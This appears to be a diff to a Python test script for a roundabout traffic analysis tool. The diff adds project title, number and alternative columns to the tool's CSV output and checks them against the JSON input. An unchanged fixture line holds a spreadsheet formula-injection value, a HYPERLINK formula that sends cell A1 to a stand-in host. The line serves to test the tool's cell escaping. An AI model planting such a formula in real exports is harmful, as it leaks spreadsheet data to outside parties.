@@ -23,8 +23,13 @@ HEADER = [
     # Queues as lengths: empty for the examples, which ask for none.
     "95th-percentile queue (ft)", "95th-percentile queue (m)", "storage length (ft)",
     "storage length (m)", "over storage",
+] + [
+    "project title", "project number", "project alternative",
 ]
-QUEUE_LENGTHS = HEADER[-5:]
+QUEUE_LENGTHS = HEADER[-8:-3]
+# A project column of every CSV -> the key of the JSON's "project".
+PROJECT = {"project title": "title", "project number": "number",
+           "project alternative": "alternative"}
 # CSV column -> the approach's JSON key.
 NUMBERS = {
     "circulating flow (PCE/h)": "circulating_flow",
@@ -56,6 +61,7 @@ COMPARE_HEADER = [
     "HCM 7 not evaluated because", "FHWA intersection control delay (s/veh)",
     "HCM 7 intersection control delay (s/veh)", "intersection control delay HCM-FHWA (s/veh)",
     "FHWA intersection level of service", "HCM 7 intersection level of service",
+    "project title", "project number", "project alternative",
 ]
 # A compare column -> where the compare JSON holds it: the method's or the
 # difference's key.
@@ -139,6 +145,14 @@ def written_csv(tool, work, options, files, name, header, row_count):
     return rows
 
 
+def check_project(where, row, results):
+    """The project's columns hold the JSON's project texts, empty without one."""
+    project = results.get("project") or {}
+    for column, key in PROJECT.items():
+        if row[column] != as_cell(project.get(key) or ""):
+            sys.exit(f"{where}: {column} {row[column]!r}, JSON {project.get(key)!r}")
+
+
 def check_evaluation(tool, work, files, method):
     """One row per scenario and approach, by the HCM method each lane a row after it."""
     options = ["--method", method]
@@ -168,6 +182,7 @@ def check_evaluation(tool, work, files, method):
         if (row["method"], row["row"], row["lane"]) != (
                 method, "lane" if lane else "approach", lane["lane"] if lane else ""):
             sys.exit(f"{where}: method, row, lane {row}")
+        check_project(where, row, results)
         if int(row["intersection number"]) != results["intersection_number"]:
             sys.exit(f"{where}: intersection number {row['intersection number']}")
         if int(row["entry lanes"]) != values["entry_lanes"]:
@@ -212,6 +227,7 @@ def check_comparison(tool, work, files):
         if (row["file"], row["intersection name"], row["scenario"], row["approach"]) != (
                 file, as_cell(results.get("name", "")), as_cell(scenario["name"]), approach):
             sys.exit(f"{where}: row {row}")
+        check_project(where, row, results)
         for column, (part, key) in COMPARE_NUMBERS.items():
             if cell_value(row[column]) != values[part][key]:
                 sys.exit(f"{where}: {column} {row[column]!r}, JSON {values[part][key]!r}")
@@ -244,6 +260,10 @@ def main():
     awkward["scenarios"][0]["name"] = "Süd, späte Spitze"
     awkward["scenarios"].append(dict(awkward["scenarios"][0]))
     awkward["scenarios"][1]["name"] = '=HYPERLINK("http://x.example/?"&A1,"click")'
+    # The project's columns quote and guard as the names do; the fields the
+    # CSV leaves out stay in the JSON alone.
+    awkward["project"] = {"title": 'Mill Road, "phase 2"', "number": "-2026/017",
+                          "alternative": "Alt B", "analyst": "R. Ortiz", "notes": "draft"}
     with open(os.path.join(work, "awkward.json"), "w", encoding="utf-8") as target:
         json.dump(awkward, target, ensure_ascii=False)
     files = [os.path.join(examples, "two-lane-roundabout.json"), "awkward.json"]
